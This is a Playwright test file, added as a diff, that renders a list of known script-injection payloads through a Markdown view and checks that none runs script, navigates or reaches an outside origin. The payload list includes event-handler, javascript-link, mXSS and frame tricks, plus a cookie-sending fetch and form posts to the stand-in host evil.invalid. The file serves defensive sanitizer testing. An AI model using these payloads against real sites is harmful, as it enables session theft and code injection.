@@ -1,0 +1,211 @@
+// Known script-injection payloads rendered by the Markdown view in real Chromium: none may run script,
+// navigate, open a frame or a window, or reach another origin. The view's modules are bundled for the
+// page here, so the test does not depend on any screen of the app.
+import { fileURLToPath } from 'node:url';
+import { build } from 'esbuild';
+import { expect, test } from './fixtures';
+
+const VIEW_DIR = fileURLToPath(new URL('../client/src/components/ua-markdown/', import.meta.url));
+
+const ENTRY = `
+import { createSanitizer } from './sanitize';
+import { createMarkdownView } from './view';
+const view = createMarkdownView({ sanitize: createSanitizer(window) });
+window.__renderMessage = (source, showLine) => view.render(source, showLine);
+`;
+
+let bundle: Promise<string> | undefined;
+function viewBundle(): Promise<string> {
+  bundle ??= build({
+    stdin: { contents: ENTRY, resolveDir: VIEW_DIR, loader: 'ts' },
+    bundle: true,
+    write: false,
+    format: 'iife',
+    platform: 'browser',
+    target: 'es2020',
+    logLevel: 'silent',
+  }).then((result) => result.outputFiles[0].text);
+  return bundle;
+}
+
+// No "=", quotes or spaces, so that it stays a valid unquoted attribute value for the Markdown renderer.
+const PWN = 'Object.assign(window,{__pwned:1})';
+// The same from inside a frame.
+const PWN_TOP = 'Object.assign(top,{__pwned:1})';
+const EVIL = 'https://evil.invalid';
+
+const PAYLOADS: Array<[string, string]> = [
+  ['script element', `<script>${PWN}</script>`],
+  ['unclosed script', `前文<script>${PWN}`],
+  ['outside script source', `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`],
+  ['script rebuilt by the cleaning', `<scr<script></script>ipt>${PWN}</scr<script></script>ipt>`],
+  ['unquoted handler', `<img src=x onerror=${PWN}>`],
+  ['single-quoted handler', `<img src=x onerror='${PWN}'>`],
+  ['spaced handler', `<img src="x" onerror = "${PWN}">`],
+  ['handler after a line break', `<img src=x onerror\n=${PWN}>`],
+  ['slashes for spaces', `<img/src=x/onerror=${PWN}>`],
+  ['entity inside a handler', `<img src=x onerror=Object.assign(&#119;indow,{__pwned:1})>`],
+  ['handler that evals its source', `<img src=x:alert(1) onerror=eval(src)>`],
+  ['handler that calls out', `<img src=x onerror="fetch('${EVIL}/'+document.cookie)">`],
+  ['svg onload', `<svg onload=${PWN}>`],
+  ['svg onload without a space', `<svg/onload=${PWN}>`],
+  ['svg script', `<svg><script>${PWN}</script></svg>`],
+  ['svg animate', `<svg><animate onbegin=${PWN} attributeName=x dur=1s>`],
+  ['svg script link', `<svg><a xlink:href="javascript:${PWN}"><text x=20 y=20>点</text></a></svg>`],
+  ['mXSS through math', `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>`],
+  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${PWN}>">`],
+  ['textarea breakout', `<textarea><img src=x onerror=${PWN}></textarea>`],
+  ['template in select', `<select><template><img src=x onerror=${PWN}></template></select>`],
+  ['script link', `<a href="javascript:${PWN}">点</a>`],
+  ['script link with an entity', `<a href="jav&#x61;script:${PWN}">点</a>`],
+  [
+    'script link all in entities',
+    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${PWN}">点</a>`,
+  ],
+  ['script link with a named colon', `<a href="javascript&colon;${PWN}">点</a>`],
+  ['script link with a tab', `<a href="java\tscript:${PWN}">点</a>`],
+  ['vbscript link', `<a href="vbscript:msgbox(1)">点</a>`],
+  ['markdown script link with an entity', `[点](jav&#x61;script:${PWN})`],
+  ['data link', `<a href="data:text/html,<script>${PWN}</script>">点</a>`],
+  [
+    'area script link',
+    `<map name=m><area shape=rect coords=0,0,99,99 href="javascript:${PWN}"></map><img usemap=#m src=x>`,
+  ],
+  ['click handler on a link', `<a href=# onclick=${PWN}>点</a>`],
+  ['focus handler', `<input autofocus onfocus=${PWN}>`],
+  ['focus handler on a div', `<div tabindex=1 onfocus=${PWN}>焦点</div>`],
+  ['toggle handler', `<details open ontoggle=${PWN}><summary>开</summary>x</details>`],
+  ['body onload', `<body onload=${PWN}>`],
+  ['media source error', `<video><source onerror=${PWN}></video>`],
+  ['audio error', `<audio src=x onerror=${PWN}>`],
+  ['image input error', `<input type=image src=x onerror=${PWN}>`],
+  ['script frame', `<iframe src="javascript:${PWN_TOP}"></iframe>`],
+  ['srcdoc frame', `<iframe srcdoc="<script>${PWN_TOP}</script>"></iframe>`],
+  ['outside frame', `<iframe src="${EVIL}/"></iframe>`],
+  ['object', `<object data="${EVIL}/x.html"></object>`],
+  [
+    'object with an inline page',
+    `<object type="text/html" data="data:text/html,<script>${PWN_TOP}</script>">`,
+  ],
+  ['embed', `<embed src="${EVIL}/x.swf">`],
+  ['form', `<form action="${EVIL}/steal"><input name=q value=1><button>发送</button></form>`],
+  ['control naming a form', `<form id=f></form><button form=f formaction="${EVIL}/steal">发送</button>`],
+  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
+  ['base address', `<base href="${EVIL}/"><img src=x>`],
+  ['outside stylesheet', `<link rel=stylesheet href="${EVIL}/x.css">`],
+  ['style import', `<style>@import '${EVIL}/x.css';</style>`],
+  ['unclosed style import', `<style>@import url(${EVIL}/y.css);`],
+  ['code fence language breakout', '```x--><img src=x onerror=' + PWN + '>\ncode\n```'],
+  ['made-up element around a script', `<narration><script>${PWN}</script></narration>`],
+];
+
+test.describe('the Markdown view runs nothing from a message', () => {
+  for (const [name, payload] of PAYLOADS) {
+    test(name, async ({ page, baseURL }) => {
+      const origin = baseURL ? new URL(baseURL).origin : 'http://talewisp.test';
+      const outside: string[] = [];
+      // Everything is answered here: a blank page at the origin, 404 for other same-origin addresses,
+      // and any other origin is recorded and refused.
+      await page.route('**/*', (route) => {
+        const url = route.request().url();
+        if (new URL(url).origin !== origin) {
+          outside.push(url);
+          return route.abort();
+        }
+        if (new URL(url).pathname === '/markdown-safety') {
+          return route.fulfill({
+            contentType: 'text/html',
+            body: '<!doctype html><html><body></body></html>',
+          });
+        }
+        return route.fulfill({ status: 404, body: '' });
+      });
+      await page.goto(`${origin}/markdown-safety`);
+      await page.addScriptTag({ content: await viewBundle() });
+
+      const dialogs: string[] = [];
+      const navigations: string[] = [];
+      const popups: string[] = [];
+      page.on('dialog', (dialog) => {
+        dialogs.push(dialog.message());
+        void dialog.dismiss();
+      });
+      page.on('framenavigated', (frame) => navigations.push(frame.url()));
+      page.on('popup', (popup) => popups.push(popup.url()));
+
+      const html = await page.evaluate((source) => {
+        const render = (window as unknown as { __renderMessage(s: string, l: boolean): string })
+          .__renderMessage;
+        const box = document.createElement('div');
+        box.className = 'ua__markdown';
+        box.innerHTML = render(source, true);
+        document.body.append(box);
+        // Tap everything; real web links are kept from leaving the page, anything else may act.
+        document.addEventListener('click', (event) => {
+          const link = (event.target as Element).closest?.('a[href], area[href]') as HTMLAnchorElement | null;
+          if (link && ['http:', 'https:', 'mailto:'].includes(link.protocol)) event.preventDefault();
+        });
+        for (const el of box.querySelectorAll<HTMLElement>('*')) {
+          for (const type of [
+            'mouseover',
+            'mouseenter',
+            'pointerdown',
+            'focusin',
+            'toggle',
+            'animationstart',
+          ]) {
+            el.dispatchEvent(new Event(type, { bubbles: true }));
+          }
+          el.focus?.();
+          el.click?.();
+        }
+        return box.innerHTML;
+      }, payload);
+      await page.waitForTimeout(400);
+
+      expect(await page.evaluate(() => typeof (window as unknown as { __pwned?: unknown }).__pwned)).toBe(
+        'undefined',
+      );
+      expect(dialogs).toEqual([]);
+      expect(navigations).toEqual([]);
+      expect(popups).toEqual([]);
+      expect(outside).toEqual([]);
+      expect(page.frames()).toHaveLength(1);
+      expect(page.url()).toBe(`${origin}/markdown-safety`);
+      expect(html).not.toMatch(/<(script|iframe|object|embed|form|base|meta|link|style|svg|math)\b/i);
+    });
+  }
+
+  test('ordinary content still renders: emphasis, links, tables and a numbered code block', async ({
+    page,
+  }) => {
+    await page.setContent('<!doctype html><html><body></body></html>');
+    await page.addScriptTag({ content: await viewBundle() });
+    const facts = await page.evaluate(() => {
+      const render = (window as unknown as { __renderMessage(s: string, l: boolean): string })
+        .__renderMessage;
+      const box = document.createElement('div');
+      box.innerHTML = render(
+        '**你好** [官网](https://example.com)\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n```js\nlet a = 1;\n\nlet b = 2;\n```',
+        true,
+      );
+      document.body.append(box);
+      return {
+        bold: box.querySelector('strong')?.textContent,
+        link: [box.querySelector('a')?.getAttribute('target'), box.querySelector('a')?.getAttribute('rel')],
+        table: box.querySelector('table')?.className,
+        lines: [...box.querySelectorAll('.code-lines > li .line-num')].map((n) =>
+          n.getAttribute('data-line'),
+        ),
+        copy: box.querySelector('a.copy-btn')?.getAttribute('code-data-index'),
+      };
+    });
+    expect(facts).toEqual({
+      bold: '你好',
+      link: ['_blank', 'noopener noreferrer'],
+      table: 'table',
+      lines: ['1', '3'],
+      copy: '0',
+    });
+  });
+});
